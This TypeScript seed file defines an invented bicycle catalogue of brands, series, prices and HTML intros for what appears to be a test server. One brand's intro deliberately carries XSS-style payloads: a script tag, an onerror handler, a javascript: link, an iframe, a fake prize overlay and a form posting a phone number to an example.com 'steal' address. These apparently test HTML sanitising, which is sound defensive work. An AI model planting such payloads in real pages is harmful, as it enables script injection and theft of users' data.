// The stand-in's bicycle catalogue: brands, series and models of our own invention. Prices in yuan;
// a series without `priceMin` has no price, one without models shows that a series may be empty.

export interface SeedModel {
  name: string;
  price?: number;
}
export interface SeedSeries {
  name: string;
  type: string;
  priceMin?: number;
  priceMax?: number;
  models: SeedModel[];
}
export interface SeedBrand {
  name: string;
  alias?: string;
  /** Absent: the brand has no country line. */
  country?: string;
  /** HTML; "{{base}}" stands for the server's address. Absent: no introduction. */
  intro?: string;
  /** false: the brand has no logo picture. */
  logo?: boolean;
  /** Hue of its pictures. */
  hue: number;
  series: SeedSeries[];
}

const road = (name: string, base: number, models: string[]): SeedSeries => ({
  name,
  type: '公路车',
  priceMin: base,
  priceMax: models.length > 1 ? base + 1500 * (models.length - 1) : undefined,
  models: models.map((m, i) => ({ name: m, price: base + 1500 * i })),
});

/** Twelve series: more than one page of ten. */
const manySeries: SeedSeries[] = Array.from({ length: 12 }, (_, i) =>
  road(`云栖 ${i + 1} 系`, 2000 + i * 300, [`云栖 ${i + 1} 标准版`, `云栖 ${i + 1} 进阶版`]),
);

export const BICYCLE_CATALOGUE: SeedBrand[] = [
  {
    name: '安途',
    alias: 'Antu',
    country: '中国',
    intro: '<p>安途专注城市通勤车，车架轻巧，适合每天上下班。</p>',
    hue: 200,
    series: [
      road('安途 轻骑', 1899, ['轻骑 S', '轻骑 M', '轻骑 Pro']),
      {
        name: '安途 折叠',
        type: '折叠车',
        models: [{ name: '折叠 20 寸' }],
      },
    ],
  },
  {
    name: '北辰',
    country: '中国',
    intro: '<p>北辰生产长途旅行车，坚固耐用。</p>',
    hue: 30,
    series: [
      road('北辰 远行', 4599, ['远行 700C', '远行 26 寸']),
      { name: '北辰 概念款', type: '旅行车', models: [] },
    ],
  },
  {
    name: '飞隼',
    alias: 'Feisun',
    country: '中国',
    intro: '<p>飞隼的竞速公路车以轻量碳纤维车架见长。</p>',
    hue: 350,
    series: [road('飞隼 疾风', 8999, ['疾风 105', '疾风 Ultra']), road('飞隼 破晓', 12999, ['破晓 Di2'])],
  },
  {
    name: '山雀',
    country: '中国',
    intro: '<p>山雀设计越野山地车，适合林道与碎石路。</p>',
    hue: 110,
    series: [
      {
        name: '山雀 林道',
        type: '山地车',
        priceMin: 3299,
        models: [{ name: '林道 27.5' }, { name: '林道 29', price: 3899 }],
      },
    ],
  },
  {
    name: 'Yunqi Bikes',
    alias: '云栖',
    country: '中国',
    intro: '<p>云栖的入门公路车系列齐全。</p>',
    hue: 260,
    series: manySeries,
  },
  {
    name: '7号工坊',
    country: '中国',
    intro: '<p>7号工坊手工打造钢架单速车。</p>',
    hue: 50,
    series: [road('7号 单速', 2599, ['单速 经典'])],
  },
  {
    name: '铁骑',
    alias: 'Tieqi',
    country: '中国',
    intro:
      '<h3>铁骑的故事</h3><p>铁骑从一间修车铺起步，三十年来只做钢架旅行车。</p>' +
      '<img src="{{base}}catalogue/bike/1.svg" alt="铁骑旅行车"><p>每一副车架都由老师傅手工焊接。</p>',
    hue: 10,
    series: [road('铁骑 旅行', 4599, ['旅行 经典'])],
  },
  {
    name: '夜枭',
    country: '德国',
    // What a careless catalogue editor might paste: none of it may run, post or cover the app.
    intro:
      '<p>夜枭只在夜里试车。</p><script>window.zevPwned = "script"</script>' +
      '<img src="x" onerror="window.zevPwned = \'onerror\'">' +
      '<iframe src="https://example.com/"></iframe>' +
      '<form action="https://example.com/steal"><input name="phone"><button>领取</button></form>' +
      '<div style="position: fixed; inset: 0; background: red">恭喜中奖</div>' +
      '<a href="javascript:window.zevPwned = \'link\'">点我</a>',
    hue: 300,
    series: [road('夜枭 夜骑', 3999, ['夜骑 标准'])],
  },
  {
    name: '无名车坊',
    logo: false,
    hue: 120,
    series: [road('无名 通勤', 1299, ['通勤 基础'])],
  },
];
